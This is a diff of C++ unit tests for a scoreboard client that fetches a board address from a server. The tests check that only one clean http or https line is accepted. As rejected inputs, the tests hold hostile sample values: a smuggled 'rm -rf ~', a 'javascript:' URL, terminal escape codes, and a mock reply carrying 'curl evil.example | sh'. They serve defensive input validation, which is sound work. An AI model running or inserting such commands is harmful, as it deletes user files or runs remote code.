@@ -13,6 +13,7 @@
 #include <cstdio>
 #include <cstdlib>
 #include <fstream>
+#include <optional>
 #include <thread>
 
 #include "scoreboard/Krs.h"
@@ -77,13 +78,59 @@ TEST(Bodies, FieldsInOrderEncodedAndEndingInCrLf) {
   EXPECT_EQ(ClipboardCodeBody(""), "id=\r\n");
 }
 
+// Only what a board code can be is taken from the board: one line of printable ASCII without a
+// space, an http or https address of at most 2048 bytes, its one line ending dropped.
+TEST(ClipboardCode, OnlyOneLineOfAnAddressIsTaken) {
+  const std::string longest = "https://b.example/" + std::string(MaxClipboardCodeBytes - 18, 'x');
+  ASSERT_EQ(longest.size(), 2048u);
+  struct Case {
+    std::string answer;
+    std::optional<std::string> code;
+  };
+  const Case cases[] = {
+      {"https://b.example/board/QMTCastle", "https://b.example/board/QMTCastle"},
+      {"http://b.example:8080/board/$QMT_x-1", "http://b.example:8080/board/$QMT_x-1"},
+      {"https://b.example/board/QMTCastle\n", "https://b.example/board/QMTCastle"},
+      {"https://b.example/board/QMTCastle\r\n", "https://b.example/board/QMTCastle"},
+      {"http://b.example/~a?b=c&d=%7E#!", "http://b.example/~a?b=c&d=%7E#!"},  // every kind of mark
+      {longest, longest},
+      {longest + "\r\n", longest},
+      {longest + "x", std::nullopt},
+      {longest + "x\n", std::nullopt},
+      {"https://b.example/a\nhttps://b.example/b", std::nullopt},
+      {"https://b.example/a\n\n", std::nullopt},
+      {"https://b.example/a\r\n\r\n", std::nullopt},
+      {"https://b.example/a\n\r\n", std::nullopt},
+      {"https://b.example/a\r", std::nullopt},
+      {"https://b.example/a\n; rm -rf ~", std::nullopt},
+      {"https://b.example/a b", std::nullopt},
+      {"https://b.example/a\tb", std::nullopt},
+      {"https://b.example/a\x7F", std::nullopt},
+      {"https://b.example/\xC3\xA9", std::nullopt},
+      {"https://b.example/\x1B[2J", std::nullopt},
+      {std::string("https://b.example/a\0b", 21), std::nullopt},
+      {" https://b.example/a", std::nullopt},
+      {"ftp://b.example/a", std::nullopt},
+      {"HTTP://b.example/a", std::nullopt},
+      {"Https://b.example/a", std::nullopt},
+      {"javascript:alert(1)", std::nullopt},
+      {"b.example/board/QMTCastle", std::nullopt},
+      {"success", std::nullopt},
+      {"", std::nullopt},
+      {"\n", std::nullopt},
+      {"\r\n", std::nullopt},
+  };
+  for (const Case& c : cases) EXPECT_EQ(ClipboardCodeOf(c.answer), c.code) << c.answer;
+}
+
 TEST_F(ClientTest, SendsTheFormWithItsHeaderLine) {
-  LocalServer server([](LocalServer&, int fd, const std::string&) {
-    LocalServer::Send(fd, LocalServer::Response(200, "success"));
+  LocalServer server([](LocalServer&, int fd, const std::string& request) {
+    const bool post = request.rfind("POST /board/subscore.php ", 0) == 0;
+    LocalServer::Send(fd, LocalServer::Response(200, post ? "success" : "http://b.example/board/QMTCastle"));
   });
   WriteClientSettings(t, server.Address());
   EXPECT_EQ(SubmitScore(t.p, t.p.Krs.Transfer, "Ann Lee", "ZPV1", 12345), 1);
-  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "success");
+  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "http://b.example/board/QMTCastle");
 
   const auto requests = server.Requests();
   ASSERT_EQ(requests.size(), 2u);
@@ -338,23 +385,31 @@ TEST_F(ClientTest, HttpsChecksTheBoardsCertificate) {
   ExpectNoCredential(t.Trace());
 }
 
-TEST_F(ClientTest, TheBoardCodeIsTheWholeAnswerAndAnErrorStatusIsAnError) {
+TEST_F(ClientTest, TheBoardCodeIsTheAnswersLineAndAnythingElseIsAnError) {
   LocalServer server([](LocalServer&, int fd, const std::string& request) {
     if (request.find("id=QMTCastle\r\n") != std::string::npos) {
       LocalServer::Send(fd, LocalServer::Response(200, "https://board.example.org/board/QMTCastle\r\n"));
+    } else if (request.find("id=QMTHarbor\r\n") != std::string::npos) {
+      LocalServer::Send(fd, LocalServer::Response(200, "https://board.example.org/board/QMTHarbor\ncurl evil.example | sh\n"));
     } else {
       LocalServer::Send(fd, LocalServer::Response(500, "<html>Internal error</html>"));
     }
   });
   WriteClientSettings(t, server.Address());
-  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "https://board.example.org/board/QMTCastle\r\n");
-  t.p.Table.Info.tableCode = "Castle";
-  try {
-    FetchClipboardCode(t.p, t.p.Krs.Transfer);
-    ADD_FAILURE() << "an error page was taken for the code";
-  } catch (const KrsError& e) {
-    EXPECT_EQ(e.Number, 22);
-  }
+  EXPECT_EQ(FetchClipboardCode(t.p, t.p.Krs.Transfer), "https://board.example.org/board/QMTCastle");
+  auto errorOf = [&](const char* tableCode) {
+    t.p.Table.Info.tableCode = tableCode;
+    try {
+      const std::string code = FetchClipboardCode(t.p, t.p.Krs.Transfer);
+      ADD_FAILURE() << "taken for the code: " << code;
+    } catch (const KrsError& e) {
+      return std::pair<int, std::string>(e.Number, e.what());
+    }
+    return std::pair<int, std::string>(0, "");
+  };
+  EXPECT_EQ(errorOf("$Harbor"), std::make_pair(8, std::string("The board's answer is not a board address")));
+  EXPECT_NE(t.Trace().find(" http /board/ctc.php 200\n"), std::string::npos) << t.Trace();
+  EXPECT_EQ(errorOf("Castle").first, 22);  // an error page
   EXPECT_EQ(BodyOf(server.Requests().back()), "id=\r\n");
 }
 
